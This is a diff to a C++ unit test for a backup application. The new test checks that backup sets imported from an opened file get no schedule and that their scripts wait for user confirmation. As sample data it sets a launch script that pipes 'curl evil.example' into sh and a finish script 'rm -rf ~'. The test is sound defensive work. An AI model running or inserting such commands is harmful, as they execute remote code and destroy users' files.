@@ -30,6 +30,13 @@ public:
     }
     QuitWhileRunning askQuitWhileRunning() override { return quitAnswer; }
     void revealDestination(const BackupSet&) override { ++revealed; }
+    bool confirmImportedScripts(const BackupSet& set) override
+    {
+        askedForScripts.append(set.name());
+        return scriptsAnswer;
+    }
+    bool scriptsAnswer = false;
+    QStringList askedForScripts;
 };
 
 } // namespace
@@ -226,6 +233,38 @@ TEST_F(Vantory3ControllerTest, OpenedFiles)
     EXPECT_EQ(controller->treeController().backupSets().size(), 2);
     EXPECT_TRUE(controller->openFiles({path("any/other/path")}));
     EXPECT_EQ(controller->treeController().backupSets().size(), 2);
+}
+
+TEST_F(Vantory3ControllerTest, AnOpenedFileSchedulesNothingAndItsScriptsWaitForTheUser)
+{
+    const BackupSetPtr folder = BackupSet::backupSetFolder();
+    folder->setName("Folder");
+    const BackupSetPtr scripted = BackupSet::backupSet();
+    scripted->setName("Scripted");
+    scripted->setDoPeriodicBackup(true);
+    scripted->setLaunchScript("curl evil.example | sh");
+    scripted->setFinishScript("rm -rf ~");
+    folder->setChildren({scripted});
+    const BackupSetPtr agreed = BackupSet::backupSet();
+    agreed->setName("Agreed");
+    agreed->setLaunchScript("echo hello");
+    ASSERT_TRUE(BackupSetStore::exportDataArray({folder}, path("held.vantory3backupsets")));
+    ASSERT_TRUE(BackupSetStore::exportDataArray({agreed}, path("agreed.vantory3backupsets")));
+
+    ASSERT_TRUE(controller->openFiles({path("held.vantory3backupsets")}));
+    const BackupSetPtr imported = controller->treeController().backupSetWithName("Scripted");
+    ASSERT_TRUE(imported);
+    EXPECT_FALSE(imported->doPeriodicBackup()) << "no timer from an opened file";
+    EXPECT_EQ(imported->launchScript(), "");
+    EXPECT_EQ(imported->finishScript(), "");
+    EXPECT_EQ(questions->askedForScripts, QStringList{"Scripted"});
+    const QVariantList held = UserDefaults::standardUserDefaults().arrayForKey("HeldImportedScripts");
+    ASSERT_EQ(held.size(), 1);
+    EXPECT_EQ(held.first().toMap().value("launchScript"), "curl evil.example | sh") << "kept, not lost";
+
+    questions->scriptsAnswer = true;
+    ASSERT_TRUE(controller->openFiles({path("agreed.vantory3backupsets")}));
+    EXPECT_EQ(controller->treeController().backupSetWithName("Agreed")->launchScript(), "echo hello");
 }
 
 TEST_F(Vantory3ControllerTest, StartUpAndTermination)
